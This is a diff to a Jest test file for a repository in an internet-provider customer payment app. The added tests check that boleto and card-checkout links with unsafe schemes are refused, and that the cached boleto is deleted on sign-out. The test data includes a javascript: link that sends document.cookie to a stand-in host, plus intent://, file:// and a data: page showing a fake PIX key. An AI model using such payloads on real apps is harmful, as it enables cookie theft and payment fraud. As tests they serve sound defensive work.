@@ -202,7 +202,7 @@ beforeEach(() => {
     clipboard.push(text);
   });
   jest.spyOn(UrlLauncherPort, 'open').mockImplementation(async (url) => {
-    if (url.startsWith('nohandler:')) return false;
+    if (url.includes('nohandler')) return false;
     launched.push(url);
     return true;
   });
@@ -342,7 +342,7 @@ describe('reachability', () => {
     'boleto and digitable line of %s work offline: nothing to ask the system',
     async (sistema) => {
       const { repository, network } = setup({ sistema, connected: false });
-      expect((await repository.pagarComBoleto(fatura)).isRight()).toBe(true);
+      expect((await repository.pagarComBoleto(aFatura({ urlBoleto: 'https://isp.test.invalid/b/77.pdf' }))).isRight()).toBe(true);
       expect((await repository.pagarComLinhadig(fatura)).isRight()).toBe(true);
       expect(network.checks).toBe(0);
     },
@@ -494,7 +494,23 @@ describe('pagarComBoleto', () => {
 
   it('an address no app takes fails with OpenFaturaFailure', async () => {
     const { repository } = setup({ sistema: ProvedorSistemaNome.mikweb });
-    expect(failureOf(await repository.pagarComBoleto(aFatura({ urlBoleto: 'nohandler:77' })))).toBeInstanceOf(OpenFaturaFailure);
+    expect(failureOf(await repository.pagarComBoleto(aFatura({ urlBoleto: 'https://nohandler.test/77' })))).toBeInstanceOf(
+      OpenFaturaFailure,
+    );
+  });
+
+  it.each<[string, ProvedorSistemaNome, Partial<ProvedorFields>, Partial<ClienteFaturaModel>, ApiAnswers]>([
+    ['a MikWeb link that runs script', ProvedorSistemaNome.mikweb, {}, { urlBoleto: 'javascript:fetch("//x.test/?"+document.cookie)' }, {}],
+    ['a MikWeb link that starts another app', ProvedorSistemaNome.mikweb, {}, { urlBoleto: 'intent://pay#Intent;scheme=pix;end' }, {}],
+    ['a RouterBox link to a file of the phone', ProvedorSistemaNome.rbxsoft, {}, {}, { getBoletoLink: async () => 'file:///data/data/br.test.portal/files/box_secure' }],
+    ['a RouterBox link with a page inline', ProvedorSistemaNome.rbxsoft, {}, {}, { getBoletoLink: async () => 'data:text/html,<h1>Pague o PIX na chave 123</h1>' }],
+    ['an SGP address without a base', ProvedorSistemaNome.sgp, { boletoBaseUrl: '' }, { urlBoleto: '/boleto/77' }, {}],
+  ])('refuses %s with OpenFaturaFailure, downloading and launching nothing', async (_name, sistema, provedor, faturaFields, api) => {
+    const { repository } = setup({ sistema, provedor, api });
+    for (const metodo of [AbrirBoletoMetodo.downloadPdf, undefined]) {
+      expect(failureOf(await repository.pagarComBoleto(aFatura(faturaFields), metodo))).toBeInstanceOf(OpenFaturaFailure);
+    }
+    expect([launched, files.opened]).toEqual([[], []]);
   });
 });
 
@@ -545,6 +561,14 @@ describe('payments and unlock', () => {
     expect(valueOf(await repository.pagarComCartao(undefined, fatura))).toBe('https://pay/77');
     expect(launched).toEqual([]);
   });
+
+  it.each([['javascript:alert(1)'], ['intent://checkout#Intent;end'], ['file:///sdcard/checkout.html'], ['checkout/77']])(
+    'pagarComCartao refuses the checkout address %j: it is no page to offer',
+    async (address) => {
+      const { repository } = setup({ api: { pagarComCartao: async () => address } });
+      expect(failureOf(await repository.pagarComCartao(undefined, fatura))).toBeInstanceOf(ResourceUnavailableFailure);
+    },
+  );
 
   it('pagarComCartaoForm hands the card over and then waits 2 seconds', async () => {
     const pagarComCartaoForm = jest.fn(async () => undefined);
@@ -686,6 +710,25 @@ describe('cleanData', () => {
     expect((await repository.cleanData()).isRight()).toBe(true);
     expect(api.calls).toEqual(['signOut']);
     expect([local.getToken(), local.isLimitReached]).toEqual(['', false]);
+  });
+
+  it('deletes the last boleto shown, which names the customer', async () => {
+    const { repository } = setup({ token: testSettings.DEMO_CODE, api: { signOut: () => undefined } });
+    expect((await repository.pagarComBoleto(fatura)).isRight()).toBe(true);
+    expect([...files.files.keys()]).toEqual(['file:///cache/boleto.pdf']);
+
+    expect((await repository.cleanData()).isRight()).toBe(true);
+    expect(files.files.size).toBe(0);
+  });
+
+  it('still signs out when the boleto cannot be deleted, and logs it', async () => {
+    const { repository, local } = setup({ token: 'token-real', api: { signOut: () => undefined } });
+    await files.write('file:///cache/boleto.pdf', new Uint8Array([37]));
+    jest.spyOn(files, 'delete').mockRejectedValue(new Error('busy'));
+
+    expect((await repository.cleanData()).isRight()).toBe(true);
+    expect(local.getToken()).toBe('');
+    expect(logLines).toContain('unable to delete the last boleto');
   });
 });
 
